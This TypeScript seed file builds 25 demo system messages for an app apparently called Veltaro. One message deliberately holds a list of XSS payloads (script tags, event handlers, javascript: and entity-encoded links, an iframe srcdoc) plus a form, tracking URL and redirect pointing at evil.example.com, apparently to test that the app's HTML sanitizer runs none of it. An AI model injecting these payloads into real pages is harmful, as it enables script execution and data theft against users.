// The demo member's 25 system messages: pinned and unread ones, one with a picture, one holding hostile
// HTML (the app must show its safe text and picture and run nothing of it).
import type { MessageSeed } from '../types'

export const SEED_MESSAGE_COUNT = 25
export const HOSTILE_TITLE = '安全提示：请勿点击陌生链接'
export const PICTURE_TITLE = '创作灵感：本周精选模板'

/** Hostile markup of every classic kind, around text and a picture that must show. */
export const HOSTILE_CONTENT = [
  '<p>这是一条安全测试消息，下面的内容都不应运行。</p>',
  "<script>alert('xss-script')</script>",
  "<img src=\"x\" onerror=\"alert('xss-onerror')\">",
  "<svg onload=\"alert('xss-svg')\"><circle r=\"10\"></circle></svg>",
  "<a href=\"javascript:alert('xss-href')\">脚本链接</a> ",
  "<a href=\"JaVaScRiPt:alert('xss-mixed')\">大小写混写链接</a> ",
  "<a href=\"&#106;avascript&#58;alert('xss-entity')\">实体编码链接</a>",
  "<iframe src=\"https://evil.example.com/frame\" srcdoc=\"&lt;script&gt;alert('xss-srcdoc')&lt;/script&gt;\"></iframe>",
  '<div style="background:url(https://evil.example.com/track.png);color:#c4b5fd">样式里的外部地址不会加载。</div>',
  '<form action="https://evil.example.com/steal"><input name="q" value="1"><button formaction="https://evil.example.com/steal">提交</button></form>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example.com/">',
  '<base href="https://evil.example.com/">',
  '<object data="https://evil.example.com/x.swf"></object>',
  '<link rel="stylesheet" href="https://evil.example.com/x.css">',
  '<p class="safe-text">安全的文字照常显示。</p>',
  '<img src="/static/uploadFiles/seed/poster.png" alt="安全图片">',
  '<p><a href="/pages/points/detail">查看维塔币明细</a> | <a href="https://example.com/help">帮助中心</a></p>',
].join('')

const PICTURE_CONTENT =
  '<p>本周精选了 3 个热门创作模板，快来试试吧。</p>' +
  '<img src="http://cdn.example.com/static/uploadFiles/seed/poster.png" alt="模板海报">' +
  '<p><strong>提示：</strong>点击首页即可开始创作。</p>'

const TOPICS = ['创作小技巧', '活动预告', '版本更新', '维塔币说明', '会员权益', '使用指南']

function partsAt(time: number): number[] {
  const d = new Date(time)
  return [d.getFullYear(), d.getMonth() + 1, d.getDate(), d.getHours(), d.getMinutes(), d.getSeconds()]
}

/** Oldest first (ids grow with time); the newest is `now`, the others 7 hours apart. */
export function seedMessages(now: number = Date.now()): MessageSeed[] {
  const seeds: MessageSeed[] = []
  for (let i = SEED_MESSAGE_COUNT - 1; i >= 0; i--) {
    const time = partsAt(now - i * 7 * 3600 * 1000)
    const n = SEED_MESSAGE_COUNT - i
    const topic = TOPICS[n % TOPICS.length] ?? '系统消息'
    seeds.push({
      title: `${topic}（第${n}期）`,
      content: `<p>${topic}：第 ${n} 期内容，欢迎阅读。</p><ul><li>要点一</li><li>要点二</li></ul>`,
      isRead: n % 3 === 0 ? 'N' : 'Y',
      isTop: 'N',
      createTime: time,
      updateTime: time,
    })
  }
  const set = (n: number, fields: MessageSeed) => Object.assign(seeds[n - 1] ?? {}, fields)
  set(1, { title: '欢迎使用 Veltaro', content: '<p>欢迎来到 Veltaro，选择一个创作模式开始你的第一支 AI 视频吧。</p>', isRead: 'Y' })
  set(5, { title: '新功能上线：声音克隆', content: '<p>声音克隆已上线，上传一段视频和一段人声样本即可体验。</p>', isTop: 'Y', isRead: 'N' })
  set(12, { title: '维塔币规则说明', isTop: 'Y', isRead: 'Y' })
  set(20, { title: PICTURE_TITLE, content: PICTURE_CONTENT, isRead: 'N' })
  set(24, { title: HOSTILE_TITLE, content: HOSTILE_CONTENT, isRead: 'N' })
  return seeds
}
